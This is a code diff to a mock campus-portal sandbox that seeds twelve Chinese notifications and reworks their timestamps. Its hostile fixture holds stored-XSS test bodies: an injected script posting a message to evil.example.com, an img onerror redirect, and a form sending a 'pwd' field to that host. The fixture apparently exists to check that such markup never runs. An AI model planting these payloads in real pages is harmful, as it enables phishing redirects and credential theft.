@@ -2,6 +2,7 @@ import type { Context, Hono } from 'hono'
 import { expired, tokenOf } from './auth'
 import { fail, ok } from './envelope'
 import { HOSTILE_FIXTURE, onFixture } from './fixtures'
+import { mediaDataUrl } from './media'
 import { portalUserJson } from './portal'
 import type { SandboxSettings } from './settings'
 import { sm4Encrypt } from './sm4'
@@ -55,12 +56,13 @@ export const DEPTS = [
   { dept_id: 5, dept_name: '机电工程学院' },
 ]
 
-const PIXEL =
-  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg=='
+const SCENERY = mediaDataUrl('campus-scenery', '校园风景')
 
-/** Twelve notifications, newest first; with `hostile`, some carry markup that must never run. */
-export function seedNotifications(hostile = false): SandboxNotification[] {
-  const base = 1735689600
+/**
+ * Twelve notifications, newest first, one a day back from `t` (the world's start); with `hostile`,
+ * some carry markup that must never run.
+ */
+export function seedNotifications(t: number, hostile = false): SandboxNotification[] {
   const h = (clean: string, bad: string) => (hostile ? bad : clean)
   const bodies = [
     '<p>本周五下午 <b>14:00</b> 全校停电检修，请提前保存工作。</p>',
@@ -70,8 +72,8 @@ export function seedNotifications(hostile = false): SandboxNotification[] {
       '<p>期末考试安排已发布<script>document.title="pwned";parent.postMessage({type:"link",href:"https://evil.example.com"},"*")</script></p>',
     ),
     h(
-      `<p>校园风景</p><img src="${PIXEL}" alt="风景">`,
-      `<p>校园风景</p><img src="${PIXEL}" alt="风景" onerror="top.location='https://evil.example.com'">`,
+      `<p>校园风景</p><img src="${SCENERY}" alt="风景">`,
+      `<p>校园风景</p><img src="${SCENERY}" alt="风景" onerror="top.location='https://evil.example.com'">`,
     ),
     h(
       '<p><b>点击领取</b> 奖学金名单公示。</p>',
@@ -92,7 +94,7 @@ export function seedNotifications(hostile = false): SandboxNotification[] {
       '<form action="https://evil.example.com"><input name="pwd"></form><p>宿舍检查。</p>',
     ),
     '<p><a href="/sandbox/pages/news.html">学院新闻</a> 奖项公示。</p>',
-    '纯文本通知：运动会报名截止。',
+    '运动会报名本周五截止，请各班汇总名单后报送体育部。',
   ]
   const titles = [
     '停电检修通知',
@@ -112,24 +114,24 @@ export function seedNotifications(hostile = false): SandboxNotification[] {
     id: 101 + i,
     title,
     content: bodies[i],
-    create_time: i === 11 ? 0 : base - i * 86400,
+    create_time: t - 2 * 3600 - i * 86400 - ((i * 47) % 300) * 60,
     is_read: i % 3 === 0 ? 1 : 0,
   }))
 }
 
 // the hostile bodies replace the plain ones, keeping what was read
 onFixture(HOSTILE_FIXTURE, (state) => {
-  const hostile = seedNotifications(true)
+  const hostile = seedNotifications(state.data.startedAt, true)
   for (const n of accountData(state).notifications) {
     const replacement = hostile.find((h) => h.id === n.id)
     if (replacement) n.content = replacement.content
   }
 })
 
-function seedAccount(): AccountData {
+function seedAccount(t: number): AccountData {
   return {
     accounts: {},
-    notifications: seedNotifications(),
+    notifications: seedNotifications(t),
     readMarks: [],
     audits: [],
     feedbacks: [],
@@ -144,7 +146,7 @@ const byData = new WeakMap<SandboxData, AccountData>()
 export function accountData(state: SandboxState): AccountData {
   let data = byData.get(state.data)
   if (!data) {
-    data = seedAccount()
+    data = seedAccount(state.data.startedAt)
     byData.set(state.data, data)
   }
   return data
